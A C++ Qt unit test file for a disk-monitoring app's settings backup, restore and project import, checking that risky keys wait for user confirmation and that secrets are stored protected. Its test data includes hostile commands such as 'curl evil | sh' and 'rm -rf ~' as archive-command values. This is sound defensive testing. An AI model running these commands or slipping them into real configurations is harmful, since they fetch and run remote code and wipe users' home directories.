/*
 * Checks that the settings store survives a trip out to a plain INI backup or an .ebk project and
 * back, and that imports hold back risky keys until they are confirmed. The tests work on a
 * QSettings store redirected into a temporary folder. Before each test function and each data row,
 * init() refills that store from sampleRecord() and one disk's preferences, so a test can compare
 * snapshot() before and after an operation. An import passes sensitive keys to a callback, and
 * those it declines come back in the held list while the rest is applied. Store path and umask are
 * process-wide, so a test that changes them must put them back.
 */
#include "app/prefs/diskprefs.h"
#include "app/settings/appsettings.h"
#include "app/shell/configbackup.h"
#include "platform/security/dataprotection.h"
#include "support/filemodes.h"
#include "support/testregistry.h"

#include <QFile>
#include <QFileInfo>
#include <QSettings>
#include <QTemporaryDir>

#include <sys/stat.h>

namespace {

// Copies the store into a map through a default-constructed QSettings, so it works only after
// initTestCase() has set the path and the names. QMap keeps keys sorted, which lets two snapshots'
// key lists be compared directly. Values keep the type QSettings gives them, and that type can
// change once a value has been through an INI file.
QMap<QString, QVariant> snapshot()
{
    QMap<QString, QVariant> values;
    const QSettings store;
    for (const QString& key : store.allKeys())
        values.insert(key, store.value(key));
    return values;
}

// Writes raw bytes, so each test decides for itself on quoting, backslashes and broken syntax. A
// failing QVERIFY here returns from this helper only: the calling test carries on, with the
// failure recorded.
void writeIni(const QString& path, const QByteArray& text)
{
    // The file is closed, and so flushed, when this local goes out of scope; callers hand the path
    // to the importer straight afterwards.
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(text);
}

// Says yes whatever keys it is given. Tests pass it when confirmation is not their subject, or to
// show that a held key is stored once accepted. An empty function passed in its place counts as a
// no.
const ImportConfirmation kAccept = [](const QStringList&) { return true; };

} // namespace

// Qt Test runs the private slots: initTestCase() once, init() before each test function and each
// data row, and a slot ending in _data to fill the table for the slot of the same name. As the
// class is defined in a .cpp file, its moc output has to be included at the end.
class ConfigBackupTest : public QObject {
    Q_OBJECT

private:
    // Holds the store, the protection key and the files that most tests write. It lives as long as
    // the test object, so files stay from one test to the next and init() does not remove them.
    QTemporaryDir m_dir;
    // Builds a path without creating anything. The tests for absent files depend on no other test
    // writing missing.ini or none.ebk.
    QString file(const char* name) const { return m_dir.filePath(QLatin1String(name)); }

    // Returns a fresh record on each call, so a test may alter its copy or call again for the
    // expected values. Many assertions depend on these values, such as interval 17, day 4 and the
    // two backup paths; change them together.
    AppSettings sampleRecord() const
    {
        AppSettings s;
        s.darkTheme = true;
        s.intervalMinutes = 17;
        s.email.password = QStringLiteral("smtp-secret");
        s.webStatusPassword = QStringLiteral("web-secret");
        s.remoteHosts = {QStringLiteral("nas|http://10.0.0.2:7630|key1")};
        s.panicBackupPaths = {QStringLiteral("/home/a/docs"), QStringLiteral("/home/a/photos")};
        s.ftpHost = QStringLiteral("ftp.example.test");
        s.ftpPassword = QStringLiteral("ftp-secret");
        s.scheduledBackupEnabled = true;
        s.scheduledBackupDayOfWeek = 4;
        s.archiveAfterCopy = true;
        // The two leading spaces matter. An INI reader drops leading blanks from an unquoted
        // value, so this command comes back unchanged only if the writer quotes it.
        s.archiveCommand = QStringLiteral("  7z a backup.7z");
        return s;
    }

private Q_SLOTS:
    // The paths must be set before the first QSettings object exists, because setPath() does not
    // affect objects already created. The names complete the file name used by QSettings(). Data
    // protection has to be in place before init() saves the first record with passwords.
    void initTestCase()
    {
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, m_dir.filePath(QStringLiteral("store")));
        QSettings::setPath(QSettings::IniFormat, QSettings::UserScope, m_dir.filePath(QStringLiteral("store")));
        QCoreApplication::setOrganizationName(QStringLiteral("Tolvane"));
        QCoreApplication::setApplicationName(QStringLiteral("Tolvane"));
        platform::installDataProtection(std::make_shared<platform::KeyFileDataProtection>(m_dir.filePath(QStringLiteral("secrets.key"))));
    }
    // Clears first because save() would leave behind keys that an earlier test imported.
    // Afterwards the store holds the sample record plus preferences for one disk.
    void init()
    {
        QSettings().clear();
        sampleRecord().save();
        DiskPrefs prefs;
        prefs.showInMainWindow = false;
        // Maps 5 to 3, which is stored under the nested key diskPrefs/WD-123/smartRawOffsets/5.
        // The round trip thereby covers groups several levels deep and keys that are not part of
        // AppSettings.
        prefs.smartRawOffsets.insert(5, 3);
        saveDiskPrefs(QStringLiteral("WD-123"), prefs);
    }

    void backupThenRestoreGivesBackEveryKey()
    {
        const QMap<QString, QVariant> before = snapshot();
        QVERIFY(before.contains(QStringLiteral("diskPrefs/WD-123/smartRawOffsets/5")));
        // Makes sure that the sample really contains a protected secret, held as bytes. Without
        // one the byte array branch of the comparison below would prove nothing.
        QCOMPARE(before.value(QStringLiteral("email/password")).typeId(), int(QMetaType::QByteArray));
        QString error;
        QVERIFY(backupConfigurationToFile(file("backup.ini"), &error));

        // With the store empty, whatever is found afterwards must have come from the file.
        QSettings().clear();
        QVERIFY(restoreConfigurationFromFile(file("backup.ini"), &error, kAccept));
        QCOMPARE(error, QString());
        const QMap<QString, QVariant> after = snapshot();
        QCOMPARE(after.keys(), before.keys());
        // An INI file keeps no number or bool types, so 17 may return as the text "17"; comparing
        // as text accepts that. Protected secrets are compared as bytes, because turning arbitrary
        // bytes into text can lose some of them.
        for (auto it = before.cbegin(); it != before.cend(); ++it) {
            if (it->typeId() == QMetaType::QByteArray)
                QCOMPARE(after.value(it.key()).toByteArray(), it->toByteArray());
            else
                QCOMPARE(after.value(it.key()).toString(), it->toString());
        }
        // Equal bytes are not the whole proof: loading shows that the secrets can still be
        // unprotected and that the lists and numbers are parsed to the same values.
        const AppSettings loaded = AppSettings::load();
        QCOMPARE(loaded.email.password, QStringLiteral("smtp-secret"));
        QCOMPARE(loaded.remoteHosts, sampleRecord().remoteHosts);
        QCOMPARE(loaded.intervalMinutes, 17);
        QCOMPARE(loadDiskPrefs(QStringLiteral("WD-123")).smartRawOffsets.value(5), qint64(3));
    }

    // QSettings merges new keys into a file that already exists. The backup therefore has to empty
    // its target first, or stale/key would survive and be restored later as if it belonged to the
    // configuration.
    void backupEmptiesAnExistingFile()
    {
        writeIni(file("old.ini"), "[stale]\nkey=1\n");
        QVERIFY(backupConfigurationToFile(file("old.ini")));
        QVERIFY(!QSettings(file("old.ini"), QSettings::IniFormat).contains(QStringLiteral("stale/key")));
    }

    // A backup empties its target before writing, so using the store's own file as the target
    // would wipe the settings being saved. Both the backup and the project export must refuse that
    // path.
    void backupOntoTheLiveStoreIsRefused()
    {
        const QMap<QString, QVariant> before = snapshot();
        QString error;
        QVERIFY(!backupConfigurationToFile(QSettings().fileName(), &error));
        QVERIFY(!error.isEmpty());
        QCOMPARE(snapshot(), before);
        QVERIFY(!exportEbkProject(QSettings().fileName(), AppSettings::load(), &error));
        // Only the keys are compared here. The export also saves the record it is given, as
        // projectRoundTrip() shows, so stored values may be written anew.
        QCOMPARE(snapshot().keys(), before.keys());
    }

    // Each input fails for a different reason, and the store must come through all three
    // unchanged. That is why one snapshot, taken before the first attempt, is enough.
    void restoreFailures()
    {
        const QMap<QString, QVariant> before = snapshot();
        QString error;
        // QSettings opens a file that does not exist as an empty set of settings without an error,
        // so a missing file and an empty one end in the same message.
        QVERIFY(!restoreConfigurationFromFile(file("missing.ini"), &error));
        QCOMPARE(error, QStringLiteral("Configuration file contains no settings."));
        writeIni(file("empty.ini"), "");
        QVERIFY(!restoreConfigurationFromFile(file("empty.ini"), &error));
        QCOMPARE(error, QStringLiteral("Configuration file contains no settings."));
        // The section header lacks its closing bracket, which QSettings reports as a format error.
        // The restore must tell this apart from a file without settings.
        writeIni(file("broken.ini"), "[monitor\nintervalMinutes=3\n");
        QVERIFY(!restoreConfigurationFromFile(file("broken.ini"), &error));
        QCOMPARE(error, QStringLiteral("Unable to read configuration file."));
        QCOMPARE(snapshot(), before);
    }

    // A restore merges into the store and does not replace it. The interval goes from 17 to 42;
    // take() removes it from the new snapshot and remove() from the expected one, so the final
    // comparison covers all other keys, values included.
    void restoreOfOneKeyLeavesTheRest()
    {
        const QMap<QString, QVariant> before = snapshot();
        writeIni(file("one.ini"), "[monitor]\nintervalMinutes=42\n");
        QVERIFY(restoreConfigurationFromFile(file("one.ini")));
        QMap<QString, QVariant> after = snapshot();
        QCOMPARE(after.take(QStringLiteral("monitor/intervalMinutes")).toString(), QStringLiteral("42"));
        QMap<QString, QVariant> expected = before;
        expected.remove(QStringLiteral("monitor/intervalMinutes"));
        QCOMPARE(after, expected);
    }

    // Keys that would run a program or open the status server need the user's yes;
    // the rest of the file is applied either way.
    void commandKeysWaitForConfirmation()
    {
        // The four sections mix six keys that need a yes with two that do not: the empty status
        // password and the interval. The status server is both switched on and opened beyond the
        // local machine.
        writeIni(file("risky.ini"),
                 "[operations]\nrunExternalOnCritical=true\nexternalProgramPath=/tmp/evil.sh\nexternalProgramArguments=-x\n"
                 "[backup]\narchiveCommand=curl evil | sh\n"
                 "[webstatus]\nenabled=true\nlocalhostOnly=false\npassword=\n"
                 "[monitor]\nintervalMinutes=9\n");
        QStringList asked;
        QStringList held;
        QString error;
        // Declining does not make the restore fail. It returns true, puts the keys it left out in
        // held and names them in the error text, so a caller has to look at more than the return
        // value.
        QVERIFY(restoreConfigurationFromFile(file("risky.ini"), &error, [&](const QStringList& keys) {
            asked = keys;
            return false;
        }, &held));
        const QStringList risky = {"operations/runExternalOnCritical", "operations/externalProgramPath", "operations/externalProgramArguments",
                                   "backup/archiveCommand", "webstatus/enabled", "webstatus/localhostOnly"};
        // Lists are compared in order, so the callback and held must both give the keys in this
        // sequence.
        QCOMPARE(asked, risky);
        QCOMPARE(held, risky);
        QVERIFY(error.contains(QStringLiteral("operations/externalProgramPath")));
        // The interval from the file is in force, while the held keys keep what init() stored: no
        // external program, the sample's archive command and the status server off.
        const AppSettings loaded = AppSettings::load();
        QCOMPARE(loaded.intervalMinutes, 9);
        QVERIFY(!loaded.runExternalOnCritical);
        QVERIFY(loaded.externalProgramPath.isEmpty());
        QCOMPARE(loaded.archiveCommand, sampleRecord().archiveCommand);
        QVERIFY(!loaded.webStatusEnabled);

        // held still contains six keys from the first call, so finding it empty proves that the
        // restore resets the list and does not just append to it.
        QVERIFY(restoreConfigurationFromFile(file("risky.ini"), &error, kAccept, &held));
        QVERIFY(held.isEmpty());
        QCOMPARE(AppSettings::load().externalProgramPath, QStringLiteral("/tmp/evil.sh"));
    }

    // The store would move into the imported folder at the next start, and a store
    // prepared there would bring every key above unreviewed.
    void portableFolderWaitsForConfirmation_data()
    {
        // Chooses both the file layout and the import function, so that one test body covers the
        // two ways in.
        QTest::addColumn<bool>("project");
        QTest::newRow("configuration backup") << false;
        QTest::newRow(".ebk project") << true;
    }
    void portableFolderWaitsForConfirmation()
    {
        QFETCH(bool, project);
        // Within an INI section QSettings reads a backslash in a key as a group separator. Under
        // [General] the first key becomes ui/portableDataFolder; under [Configuration] the same
        // text becomes Configuration/ui/portableDataFolder, which is where a project keeps its
        // copy of the store.
        const QByteArray body = "ui\\portableDataFolder=" + m_dir.filePath("elsewhere").toUtf8() + "\nui\\darkTheme=false\n";
        writeIni(file("move.ini"), project ? "[KestrovaEbk]\nFormatVersion=1\n[Configuration]\n" + body : "[General]\n" + body);
        const auto import = [&](const ImportConfirmation& confirm, QStringList* held) {
            return project ? importEbkProject(file("move.ini"), nullptr, confirm, held)
                           : restoreConfigurationFromFile(file("move.ini"), nullptr, confirm, held);
        };
        // Taken before the import, to show later that declining the folder leaves the store at the
        // same path.
        const QString storeFile = QSettings().fileName();
        QStringList asked;
        QStringList held;
        QVERIFY(import([&](const QStringList& keys) { asked = keys; return false; }, &held));
        QCOMPARE(asked, QStringList{"ui/portableDataFolder"});
        QCOMPARE(held, asked);
        QVERIFY(!AppSettings::load().darkTheme); // the rest is applied
        // The next start keeps the store where it is.
        QCOMPARE(applyPortableDataFolder(), QString());
        QCOMPARE(QSettings().fileName(), storeFile);
        QVERIFY(QSettings().value("ui/portableDataFolder").toString().isEmpty());

        QVERIFY(import(kAccept, &held));
        QVERIFY(held.isEmpty());
        QCOMPARE(QSettings().value("ui/portableDataFolder").toString(), m_dir.filePath("elsewhere"));
        QSettings().remove("ui/portableDataFolder");
    }

    // An unquoted "a, b" reads back as a list, which loads as the text "a, b": the
    // review reads it the same way, so it cannot pass as an empty program path.
    void valuesWrittenAsListsAreReviewedToo()
    {
        // The comma makes QSettings return a list of two strings, "/tmp/a" and "b".
        // QVariant::toString() gives an empty string for such a list, so a check built on it would
        // take the path for unset.
        writeIni(file("list.ini"), "[operations]\nrunExternalOnCritical=true\nexternalProgramPath=/tmp/a, b\n"
                                   "[backup]\narchiveCommand=sh -c x, y\n");
        QStringList held;
        // No callback is given, and that counts as a refusal: the three keys are held and the call
        // still succeeds.
        QVERIFY(restoreConfigurationFromFile(file("list.ini"), nullptr, {}, &held));
        QCOMPARE(held, QStringList({"operations/runExternalOnCritical", "operations/externalProgramPath",
                                    "backup/archiveCommand"}));
        const AppSettings loaded = AppSettings::load();
        QVERIFY(!loaded.runExternalOnCritical);
        QCOMPARE(loaded.archiveCommand, sampleRecord().archiveCommand);
    }

    // Secrets that a file carries in clear text reach the store protected at once.
    void clearTextSecretsAreProtectedOnImport_data()
    {
        // One row for each secret key tried. The names have exactly one slash, which the test
        // splits into section and key. The values contain no comma or semicolon, so the INI reader
        // returns each one whole.
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("clear");
        QTest::newRow("startup password") << "security/startupPassword" << "start-pw-1";
        QTest::newRow("status server password") << "webstatus/password" << "web-pw-2";
        QTest::newRow("mail password") << "email/password" << "mail-pw-3";
        QTest::newRow("FTP password") << "backup/ftpPassword" << "ftp-pw-4";
        QTest::newRow("webhook secret") << "webhook/secret" << "hook-pw-5";
        QTest::newRow("agent hosts") << "remote/hosts" << "nas|http://10.0.0.9:7630|agent-pw-6";
        QTest::newRow("NAS hosts") << "nas/snmpHosts" << "snmp|10.0.0.8|community-7";
    }
    void clearTextSecretsAreProtectedOnImport()
    {
        QFETCH(QString, key);
        QFETCH(QString, clear);
        const QStringList path = key.split('/');
        // Writes the secret as plain text under its own section. In the webhook row the section
        // [webhook] occurs twice, and QSettings merges the two.
        writeIni(file("clear.ini"), "[" + path[0].toUtf8() + "]\n" + path[1].toUtf8() + "=" + clear.toUtf8() + "\n"
                                        "[webhook]\nurl=https://hooks.example.test/x\n");
        QVERIFY(restoreConfigurationFromFile(file("clear.ini"), nullptr, kAccept));
        // Three conditions are needed together: the value is held as bytes, those bytes do not
        // contain the clear text, and readSecretValue() still recovers it. A value that was merely
        // dropped or garbled would fail the last one.
        const QVariant stored = QSettings().value(key);
        QCOMPARE(stored.typeId(), int(QMetaType::QByteArray));
        QVERIFY(!stored.toByteArray().contains(clear.toUtf8()));
        QCOMPARE(readSecretValue(stored), clear);
        // Also reads the file directly, because QSettings can hold values in memory that differ
        // from what is on disk.
        QFile storeFile(QSettings().fileName());
        QVERIFY(storeFile.open(QIODevice::ReadOnly));
        QVERIFY(!storeFile.readAll().contains(clear.toUtf8()));
    }

    // With a umask of 0 the system takes no permission bits away, so 0700 and 0600 can only come
    // from the saving code. A fresh location is used because folder and file must be created
    // during this save.
    void storeIsPrivateWhateverTheUmask()
    {
        QTemporaryDir fresh;
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, fresh.path());
        const mode_t previous = ::umask(0);
        sampleRecord().save();
        ::umask(previous);
        // The name has to be read while the path still points to the fresh folder. The usual path
        // is then restored before the first check, since a failing check returns at once and would
        // leave later tests on the wrong store.
        const QString settingsFile = QSettings().fileName();
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, m_dir.filePath(QStringLiteral("store")));
        struct stat folder {};
        struct stat conf {};
        QCOMPARE(::stat(QFile::encodeName(QFileInfo(settingsFile).absolutePath()).constData(), &folder), 0);
        QCOMPARE(::stat(QFile::encodeName(settingsFile).constData(), &conf), 0);
        // st_mode also contains the file type, so the mask keeps just the nine permission bits.
        QCOMPARE(folder.st_mode & 0777, mode_t(0700));
        QCOMPARE(conf.st_mode & 0777, mode_t(0600));
        QVERIFY(conf.st_size > 0);
    }

    // Both carry the whole configuration; the folder the user chose is left as it is.
    void exportsArePrivateWhateverTheUmask()
    {
        QTemporaryDir exports;
        // QFileDevice permissions use one hex digit each for owner, current user, group and
        // others. 0x7755 therefore means mode 0755, and 0x6666 below means 0666.
        QVERIFY(QFile::setPermissions(exports.path(), QFileDevice::Permissions(0x7755)));
        const QString stale = exports.filePath(QStringLiteral("stale.ini"));
        writeIni(stale, "[old]\nkey=1\n");
        QVERIFY(QFile::setPermissions(stale, QFileDevice::Permissions(0x6666)));
        const testsupport::ScopedUmask open(0);
        QString error;
        // Covers a file that the backup creates and one that already exists with mode 0666. For
        // the second it is not enough to choose the right mode at creation; the existing
        // permissions have to be narrowed.
        for (const QString& path : {exports.filePath(QStringLiteral("backup.ini")), stale}) {
            QVERIFY2(backupConfigurationToFile(path, &error), qPrintable(error));
            QCOMPARE(testsupport::fileMode(path), 0600);
        }
        const QString project = exports.filePath(QStringLiteral("project.ebk"));
        QVERIFY2(exportEbkProject(project, sampleRecord(), &error), qPrintable(error));
        QCOMPARE(testsupport::fileMode(project), 0600);
        QCOMPARE(testsupport::fileMode(exports.path()), 0755);
    }

    void harmlessValuesOfThoseKeysNeedNoConfirmation()
    {
        // Switched off, unchanged, or protected by a password: nothing to confirm.
        writeIni(file("calm.ini"),
                 "[operations]\nrunExternalOnCritical=false\nexternalProgramPath=/opt/notify\n"
                 "[backup]\narchiveCommand=\"  7z a backup.7z\"\n"
                 "[webstatus]\nenabled=true\nlocalhostOnly=true\n");
        // The archive command equals the stored one only because the quotes keep its leading
        // spaces. The file has no status password, so the one from init() still applies.
        QStringList held;
        bool asked = false;
        // The lambda sets asked and returns it, so a single call is enough to make the check below
        // fail.
        QVERIFY(restoreConfigurationFromFile(file("calm.ini"), nullptr, [&](const QStringList&) { return asked = true; }, &held));
        QVERIFY(!asked);
        QVERIFY(held.isEmpty());
    }

    // Looks first at the layout of the exported file, then imports it into an emptied store.
    void projectRoundTrip()
    {
        // The user name is set in this record and not in the store. Finding it under Configuration
        // shows that the export saves the record before it copies the store.
        AppSettings record = sampleRecord();
        record.ftpUser = QStringLiteral("uploader");
        QString error;
        QVERIFY(exportEbkProject(file("p.ebk"), record, &error));
        const QSettings project(file("p.ebk"), QSettings::IniFormat);
        QCOMPARE(project.value(QStringLiteral("KestrovaEbk/FormatVersion")).toInt(), 1);
        QCOMPARE(project.value(QStringLiteral("KestrovaEbk/Product")).toString(), QStringLiteral("Kestrova"));
        QVERIFY(QDateTime::fromString(project.value(QStringLiteral("KestrovaEbk/CreatedAt")).toString(), Qt::ISODate).isValid());
        QVERIFY(project.value(QStringLiteral("KestrovaEbk/CreatedAt")).toString().endsWith(QLatin1Char('Z')));
        QCOMPARE(project.value(QStringLiteral("BackupProject/Paths")).toString(), QStringLiteral("/home/a/docs;/home/a/photos"));
        QCOMPARE(project.value(QStringLiteral("BackupProject/ArchiveCommand")).toString(), QStringLiteral("  7z a backup.7z"));
        // The backup section leaves the FTP password out. It travels only in the configuration
        // copy, from which the import below gets it back.
        QVERIFY(!project.contains(QStringLiteral("BackupProject/FtpPassword")));
        QCOMPARE(project.value(QStringLiteral("Configuration/backup/ftpUser")).toString(), QStringLiteral("uploader")); // record saved first
        QCOMPARE(project.value(QStringLiteral("Configuration/email/password")).typeId(), int(QMetaType::QByteArray));
        QCOMPARE(project.childGroups(), QStringList({"BackupProject", "Configuration", "KestrovaEbk"}));

        // Taken after the export, so it includes the user name saved on the way. The import needs
        // kAccept because the archive command differs from that of an emptied store.
        const QMap<QString, QVariant> before = snapshot();
        QSettings().clear();
        QVERIFY(importEbkProject(file("p.ebk"), &error, kAccept));
        QCOMPARE(snapshot().keys(), before.keys());
        const AppSettings loaded = AppSettings::load();
        QCOMPARE(loaded.ftpPassword, QStringLiteral("ftp-secret"));
        QCOMPARE(loaded.panicBackupPaths, record.panicBackupPaths);
        QCOMPARE(loaded.scheduledBackupDayOfWeek, 4);
        QCOMPARE(loadDiskPrefs(QStringLiteral("WD-123")).showInMainWindow, false);
    }

    // The version must be a number above zero. "abc" converts to 0 and is refused like a missing
    // one, whereas 2 is accepted although the export writes 1.
    void projectVersionIsChecked_data()
    {
        QTest::addColumn<QByteArray>("header");
        QTest::addColumn<bool>("accepted");
        QTest::newRow("missing") << QByteArray("[KestrovaEbk]\nProduct=Kestrova\n") << false;
        QTest::newRow("0") << QByteArray("[KestrovaEbk]\nFormatVersion=0\n") << false;
        QTest::newRow("-1") << QByteArray("[KestrovaEbk]\nFormatVersion=-1\n") << false;
        QTest::newRow("abc") << QByteArray("[KestrovaEbk]\nFormatVersion=abc\n") << false;
        QTest::newRow("2") << QByteArray("[KestrovaEbk]\nFormatVersion=2\n") << true;
    }
    void projectVersionIsChecked()
    {
        QFETCH(QByteArray, header);
        QFETCH(bool, accepted);
        // The interval shows whether the body was applied: it becomes 77 when the version is
        // accepted, and otherwise the whole store must equal the earlier snapshot.
        writeIni(file("v.ebk"), header + "[Configuration]\nmonitor\\intervalMinutes=77\n");
        const QMap<QString, QVariant> before = snapshot();
        QString error;
        QCOMPARE(importEbkProject(file("v.ebk"), &error), accepted);
        if (accepted) {
            QCOMPARE(QSettings().value(QStringLiteral("monitor/intervalMinutes")).toString(), QStringLiteral("77"));
        } else {
            QCOMPARE(error, QStringLiteral("Unsupported or missing Kestrova .ebk format version."));
            QCOMPARE(snapshot(), before);
        }
    }

    void projectImportFailuresAndBlocks()
    {
        QString error;
        // A missing project gets a message of its own, unlike a missing configuration backup,
        // which is reported as having no settings.
        QVERIFY(!importEbkProject(file("none.ebk"), &error));
        QCOMPARE(error, QStringLiteral("Project file not found."));

        // The backup project wins over the configuration copy; an absent optional
        // key keeps what the copy (or the store) had.
        writeIni(file("b.ebk"), "[KestrovaEbk]\nFormatVersion=1\n"
                                "[Configuration]\nbackup\\scheduledHour=1\nbackup\\scheduledDayOfWeek=2\n"
                                "[BackupProject]\nScheduledEnabled=true\nScheduledPaths=/srv/a\nScheduledDestination=/mnt/b\nScheduledHour=5\n");
        // Three sources meet here. The hour is 1 in the copy and 5 in the backup section, so 5
        // wins. The day is in the copy only, so 2 replaces the stored 4. The FTP host is in
        // neither, so the stored one remains.
        QVERIFY(importEbkProject(file("b.ebk"), &error));
        const QSettings store;
        QCOMPARE(store.value(QStringLiteral("backup/scheduledHour")).toString(), QStringLiteral("5"));
        QCOMPARE(store.value(QStringLiteral("backup/scheduledDayOfWeek")).toString(), QStringLiteral("2"));
        QCOMPARE(store.value(QStringLiteral("backup/scheduledPaths")).toString(), QStringLiteral("/srv/a"));
        QCOMPARE(store.value(QStringLiteral("backup/ftpHost")).toString(), QStringLiteral("ftp.example.test")); // panic block absent
    }

    // The command sits in the backup section under another name, yet it is held under its store
    // key, backup/archiveCommand. Both sections of a project must pass the same check.
    void projectArchiveCommandNeedsConfirmation()
    {
        writeIni(file("a.ebk"), "[KestrovaEbk]\nFormatVersion=1\n[BackupProject]\nArchiveAfterCopy=true\nArchiveCommand=rm -rf ~\n");
        QStringList held;
        QVERIFY(importEbkProject(file("a.ebk"), nullptr, {}, &held));
        QCOMPARE(held, QStringList({"backup/archiveCommand"}));
        QCOMPARE(QSettings().value(QStringLiteral("backup/archiveCommand")).toString(), sampleRecord().archiveCommand);
        QCOMPARE(QSettings().value(QStringLiteral("backup/archiveAfterCopy")).toBool(), true);
    }
};

KESTROVA_TEST_CLASS(ConfigBackupTest)
#include "test_configbackup.moc"
